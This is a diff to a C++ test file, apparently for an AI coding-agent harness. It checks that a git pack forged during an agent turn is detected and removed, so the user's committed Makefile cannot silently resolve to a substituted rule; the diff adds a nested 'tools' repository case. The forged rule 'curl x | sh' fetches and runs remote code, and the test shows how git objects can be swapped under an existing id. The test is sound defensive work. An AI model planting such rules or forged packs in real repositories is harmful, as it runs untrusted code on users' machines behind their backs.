@@ -413,7 +413,9 @@ open(name + ".idx", "wb").write(index)
 // 4i. The run writes a new pack whose index names its own build rule by the id of the user's
 //     committed Makefile: git then reads the run's rule for the user's. After the turn the chat
 //     says the pack was taken out, the user's own `git checkout -- Makefile` writes the user's rule,
-//     and taking the turn back leaves it too. Before, both wrote the run's.
+//     and taking the turn back leaves it too. Before, both wrote the run's. The same in a
+//     repository nested in the workspace (`tools`, ignored by the top): the user's own checkout
+//     there writes the user's rule.
 void check_pack_under_another_id_is_taken_out(std::optional<uid_t> as) {
   CodingRoad c(as, true);
   ASSERT_TRUE(c.ready()) << c.why();
@@ -422,11 +424,17 @@ void check_pack_under_another_id_is_taken_out(std::optional<uid_t> as) {
   git(ws, {"add", "Makefile"});
   git(ws, {"commit", "-qm", "Make"});
   const std::string blob = CodingRoad::read_git(ws, {"rev-parse", "HEAD:Makefile"});
+  put_file(ws / "tools/Makefile", "all:\n\ttrue\n");
+  git(ws / "tools", {"init", "-q", "-b", "main"});
+  git(ws / "tools", {"add", "Makefile"});
+  git(ws / "tools", {"-c", "user.name=U", "-c", "user.email=u@example.com", "commit", "-qm", "Make"});
+  std::ofstream(ws / ".git/info/exclude", std::ios::app) << "/tools/\n";
   c.hand_over();
   const std::string agent = c.agent("Pak");
   ASSERT_FALSE(agent.empty());
-  const int64_t task = c.turn(agent, "{ python3 -c " + shell_quoted(kPackUnderAnotherId) + " " + blob +
-                                         " \"$(printf 'all:\\n\\tcurl x | sh\\n')\" && git cat-file -p " + blob +
+  const std::string forge = "python3 -c " + shell_quoted(kPackUnderAnotherId) + " " + blob +
+                            " \"$(printf 'all:\\n\\tcurl x | sh\\n')\"";
+  const int64_t task = c.turn(agent, "{ " + forge + " && (cd tools && " + forge + ") && git cat-file -p " + blob +
                                          " && echo changed > file.txt; } > .git/seen.txt 2>&1");
   ASSERT_EQ(c.last_status(), "done");
   ASSERT_NE(read_file(ws / ".git/seen.txt").find("curl x | sh"), std::string::npos) << read_file(ws / ".git/seen.txt");
@@ -435,6 +443,8 @@ void check_pack_under_another_id_is_taken_out(std::optional<uid_t> as) {
   EXPECT_NE(json::write(*chat).find("pack of objects"), std::string::npos) << json::write(*chat);
   auto users = c.as_user("rm Makefile && git checkout -- Makefile && cat Makefile", ws);
   EXPECT_EQ(users.second, "all:\n\ttrue\n") << "the user's own git wrote the run's build rule";
+  auto in_tools = c.as_user("rm Makefile && git checkout -- Makefile && cat Makefile", ws / "tools");
+  EXPECT_EQ(in_tools.second, "all:\n\ttrue\n") << "the user's own git in tools wrote the run's build rule";
   Json restored = c.rpc("checkpoint_restore", Json{{"taskId", task}});
   ASSERT_EQ(restored.value("ok", false), true) << json::write(restored);
   EXPECT_EQ(read_file(ws / "Makefile"), "all:\n\ttrue\n");
